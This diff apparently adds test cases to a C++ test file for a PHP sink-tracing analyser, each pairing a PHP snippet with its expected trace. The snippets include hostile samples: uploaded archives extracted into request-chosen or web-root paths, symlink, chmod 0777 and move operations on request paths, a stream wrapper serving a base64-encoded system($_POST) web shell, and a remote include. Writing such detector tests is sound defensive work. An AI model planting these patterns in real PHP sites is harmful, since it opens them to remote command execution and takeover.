@@ -460,6 +460,37 @@ const std::vector<Case>& Cases() {
         "passthru($_REQ\"$_SERVER[\\\"HTTP_XCMD\\\"]\");"},
        {},
        {}},
+      {"archives unpacked to a path are sink lines; an upload opens as an archive",
+       "$z = new ZipArchive; if ($z->open($_FILES['f']['tmp_name']) === true) { $z->extractTo($_POST['d']); }"
+       " $y = new ZipArchive; var_dump($y->open('/nonexistent/a.zip')); $y->extractTo('/var/www/', 'x.php');"
+       " $p = new PharData($_FILES['g']['tmp_name']); $p->extractTo($_POST['e'], null, true); echo \"after\\n\";",
+       {"ZipArchive->extractTo($_REQ\"$_POST[\\\"d\\\"]\");", "bool(true)",
+        "ZipArchive->extractTo(\"/var/www/\", \"x.php\");", "PharData->extractTo($_REQ\"$_POST[\\\"e\\\"]\", null, true);",
+        "after"},
+       {},
+       {"Fatal error"}},
+      {"file operations on request-chosen paths are sink lines",
+       "rename($_POST['a'], $_POST['b']); move_uploaded_file($_FILES['f']['tmp_name'], $_POST['p']);"
+       " symlink('/', $_GET['l']); chmod($_POST['m'], 0777); touch($_GET['t']); link($_GET['t'], 'x');",
+       {"rename($_REQ\"$_POST[\\\"a\\\"]\", $_REQ\"$_POST[\\\"b\\\"]\");",
+        "move_uploaded_file($_REQ\"$_FILES[\\\"f\\\"][\\\"tmp_name\\\"]\", $_REQ\"$_POST[\\\"p\\\"]\");",
+        "symlink(\"/\", $_REQ\"$_GET[\\\"l\\\"]\");", "chmod($_REQ\"$_POST[\\\"m\\\"]\", 511);",
+        "touch($_REQ\"$_GET[\\\"t\\\"]\");", "link($_REQ\"$_GET[\\\"t\\\"]\", \"x\");"},
+       {},
+       {}},
+      {"code served by the script's own stream wrapper is shown and run",
+       "class W { public $p = 0; public $context;"
+       " function stream_open($path, $mode, $o, &$op) { return true; }"
+       " function stream_read($n) { if ($this->p) return ''; $this->p = 1;"
+       " return base64_decode('PD9waHAgc3lzdGVtKCRfUE9TVFsidyJdKTsgPz4='); }"
+       " function stream_eof() { return $this->p > 0; } function stream_stat() { return array(); }"
+       " function stream_set_option($o, $a, $b) { return false; } }"
+       " stream_wrapper_register('var', 'W'); include 'var://payload'; echo \"after\\n\";"
+       " include 'http://example.invalid/x.php';",
+       {"include(\"var://payload\");", "eval(<?php system($_POST[\"w\"]); ?>);",
+        "system($_REQ\"$_POST[\\\"w\\\"]\");", "after", "include(\"http://example.invalid/x.php\");"},
+       {},
+       {"Failed opening 'var://"}},
       {"extract of request input defines the scope's undefined variables as its elements",
        "extract($_POST); system($cmd); function f() { @extract($_REQUEST); exec($c); } f();"
        " $a = 1; extract(array('z' => 'plain')); passthru($z . $a);",
